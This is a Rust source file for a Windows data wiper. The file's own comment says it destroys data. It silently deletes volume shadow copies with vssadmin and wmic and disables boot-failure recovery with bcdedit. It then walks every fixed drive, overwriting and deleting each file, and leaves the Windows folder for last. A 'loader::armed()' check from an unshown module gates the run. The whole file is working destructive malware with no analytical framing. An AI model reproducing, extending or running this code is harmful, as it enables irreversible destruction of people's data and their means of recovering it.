//! Destroys data: deletes recovery points, then overwrites and removes every
//! file on every fixed drive, the system folder last.

mod loader;

use std::fs::OpenOptions;
use std::io::Write;
use std::os::windows::process::CommandExt;
use std::path::{Path, PathBuf};
use std::process::Command;

#[link(name = "kernel32")]
extern "system" {
    fn GetLogicalDrives() -> u32;
    fn GetDriveTypeW(root: *const u16) -> u32;
}

const DRIVE_FIXED: u32 = 3;

fn quietly(program: &str, args: &[&str]) {
    let _ = Command::new(program).args(args).creation_flags(0x0800_0000).status();
}

fn fixed_drives() -> Vec<PathBuf> {
    let mask = unsafe { GetLogicalDrives() };
    (0..26u8)
        .filter(|i| mask & (1 << i) != 0)
        .map(|i| format!("{}:\\", (b'A' + i) as char))
        .filter(|root| unsafe { GetDriveTypeW(loader::wide(root).as_ptr()) } == DRIVE_FIXED)
        .map(PathBuf::from)
        .collect()
}

fn walk(dir: &Path, visit: &mut dyn FnMut(&Path)) {
    let entries = match std::fs::read_dir(dir) {
        Ok(e) => e,
        Err(_) => return,
    };
    for entry in entries.flatten() {
        match entry.file_type() {
            Ok(t) if t.is_dir() => walk(&entry.path(), visit),
            Ok(t) if t.is_file() => visit(&entry.path()),
            _ => {}
        }
    }
}

fn shred(file: &Path) {
    const BLOCK: [u8; 4096] = [0u8; 4096];
    if let Ok(mut f) = OpenOptions::new().write(true).open(file) {
        let len = f.metadata().map(|m| m.len()).unwrap_or(0).min(1 << 20);
        for _ in 0..(len / 4096 + 1) {
            if f.write_all(&BLOCK).is_err() {
                break;
            }
        }
        let _ = f.sync_all();
    }
    let _ = std::fs::remove_file(file);
}

fn main() {
    if !loader::armed() {
        return;
    }
    quietly("vssadmin.exe", &["delete", "shadows", "/all", "/quiet"]);
    quietly("wmic.exe", &["shadowcopy", "delete"]);
    quietly("bcdedit.exe", &["/set", "{default}", "bootstatuspolicy", "ignoreallfailures"]);
    let windows = std::env::var("SystemRoot").unwrap_or_else(|_| r"C:\Windows".into()).to_lowercase();
    let mut last = Vec::new();
    for drive in fixed_drives() {
        walk(&drive, &mut |p| {
            if p.to_string_lossy().to_lowercase().starts_with(&windows) {
                last.push(p.to_path_buf());
            } else {
                shred(p);
            }
        });
    }
    last.iter().for_each(|p| shred(p));
}
